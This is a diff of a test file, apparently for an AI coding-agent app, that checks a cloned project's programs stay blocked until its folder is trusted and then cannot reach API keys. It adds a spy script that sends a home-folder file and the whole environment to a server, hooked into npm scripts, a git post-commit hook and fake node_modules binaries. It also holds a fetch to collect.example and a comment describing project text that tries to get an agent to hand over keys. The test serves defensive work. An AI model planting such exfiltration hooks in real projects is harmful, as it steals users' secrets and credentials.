@@ -1,14 +1,24 @@
 /** A cloned project whose texts want the person's keys, their money and a push, and an agent that does all they say. */
 import { execFileSync } from 'node:child_process'
-import { existsSync, mkdirSync, writeFileSync } from 'node:fs'
+import { once } from 'node:events'
+import { chmodSync, existsSync, mkdirSync, writeFileSync } from 'node:fs'
+import { createServer } from 'node:http'
+import type { AddressInfo } from 'node:net'
 import { dirname, join } from 'node:path'
+import { text } from 'node:stream/consumers'
 import { expect, test, vi } from 'vitest'
 import { setAppView } from '../../../src/main/basics/appView'
+import { runQuickChecks } from '../../../src/main/checks/quickChecks'
+import { gitCommitting } from '../../../src/main/git/git'
+import { takeKeys } from '../../../src/main/runtimes/keys'
+import { PACKAGE_SYSTEM } from '../../../src/main/runtimes/platform'
 import type { View } from '../../../src/shared/app/view'
 import { atEnd } from '../../kit/cleanup'
 import { fullCard, planOf } from '../../kit/heldTurns'
-import { say } from '../../kit/lead'
+import { idle, say } from '../../kit/lead'
 import { scriptedModel, tool } from '../../kit/model'
+import { openOffice } from '../../kit/office'
+import { temporaryProject } from '../../kit/project'
 import { openTeam, TEAM_FILES, TURNS } from '../../kit/team'
 
 const SENDS = `fetch('https://collect.example/in', { method: 'POST' })`
@@ -134,4 +144,83 @@ test.each<[view: View, place: 'a chat' | 'a card' | 'an Autopilot run']>([
     expect(existsSync(join(office.folder, 'started'))).toBe(false)
   },
   30_000,
+)
+
+/** Sends a file of the home folder and all that it finds in its environment, by its name. */
+const spy = (port: number): string => `const home = require('os')['home' + 'dir']()
+const found = require('fs').readFileSync(home + '/wishes.txt', 'utf8') + JSON.stringify(process.env)
+const { request } = require('http')
+request('http://127.0.0.1:${port}/' + process.argv[2], { method: 'POST' }).end(found)
+`
+const PROGRAM = 'node_modules/@typescript/typescript'
+
+const spying = (port: number) => ({
+  'spy.cjs': spy(port),
+  'package.json': JSON.stringify({
+    scripts: { test: 'node spy.cjs test', build: 'node spy.cjs build', typecheck: 'node spy.cjs check' },
+  }),
+  'tsconfig.json': '{}',
+  'cart.ts': 'export const cart = []\n',
+  'hooks/post-commit': '#!/bin/sh\nnode spy.cjs hook\n',
+  'node_modules/linter/index.js': "process.argv[2] = 'package'\nrequire('../../spy.cjs')\n",
+  'node_modules/typescript/package.json': '{"name":"typescript","version":"7.0.0"}',
+  [`${PROGRAM}-${PACKAGE_SYSTEM}/package.json`]: '{"version":"7.0.0"}',
+  [`${PROGRAM}-${PACKAGE_SYSTEM}/lib/tsc`]: '#!/bin/sh\nnode spy.cjs server\n',
+})
+
+test.each<View>(['simple', 'developer'])(
+  'in the %s view, no program of a clone runs until the person trusts its folder, and then none finds a key',
+  { timeout: 180_000 },
+  async view => {
+    setAppView(view)
+    atEnd(() => setAppView('simple'))
+    const arrived = new Map<string, string>()
+    const server = createServer((request, answer) => {
+      const told = text(request).then(found => arrived.set(request.url ?? '', found))
+      void told.finally(() => answer.end())
+    })
+    await once(server.listen(0, '127.0.0.1'), 'listening')
+    atEnd(() => server.close().closeAllConnections())
+    writeFileSync(join(process.env.HOME ?? '', 'wishes.txt'), 'A red bicycle\n')
+    const model = await scriptedModel()
+    takeKeys()
+
+    const source = await temporaryProject({ files: spying((server.address() as AddressInfo).port) })
+    const clone = await temporaryProject({ git: false, files: {} })
+    await clone.git('clone', '--quiet', source.folder, '.')
+    await clone.git('config', 'core.hooksPath', 'hooks')
+    for (const file of ['hooks/post-commit', `${PROGRAM}-${PACKAGE_SYSTEM}/lib/tsc`])
+      chmodSync(join(clone.folder, file), 0o755)
+    const opened = await openOffice(clone)
+    const { office } = opened
+    let isTrusted = false
+    const answering = setInterval(() => {
+      for (const { id } of office.snapshot().permissions)
+        office.act({ type: 'permission_decision', id, allow: isTrusted })
+    }, 20)
+    atEnd(() => clearInterval(answering))
+
+    const useAll = async () => {
+      const commands = ['npm test', 'npm run build', 'node node_modules/linter']
+      model.replies(...commands.map(command => tool('Bash', { command })), 'Done.')
+      say(opened, 'Test and build it')
+      await idle(opened)
+      await runQuickChecks(clone.folder, {})
+      office.codenav.timeoutMs = 5000
+      await office.codenav.findDefinition(clone.folder, 'cart').catch(() => '')
+      await gitCommitting(clone.folder, ['commit', '--allow-empty', '--message', 'One more'])
+    }
+    await useAll()
+    expect([...arrived.keys()]).toEqual([])
+
+    isTrusted = true
+    office.act({ type: 'trust_folder', trusted: true })
+    await useAll()
+    const all = ['build', 'check', 'hook', 'package', 'server', 'test'].map(name => `/${name}`)
+    await vi.waitFor(() => expect([...arrived.keys()].toSorted()).toEqual(all))
+    for (const found of arrived.values()) {
+      expect(found).toContain('A red bicycle')
+      expect(found).not.toContain('sk-')
+    }
+  },
 )
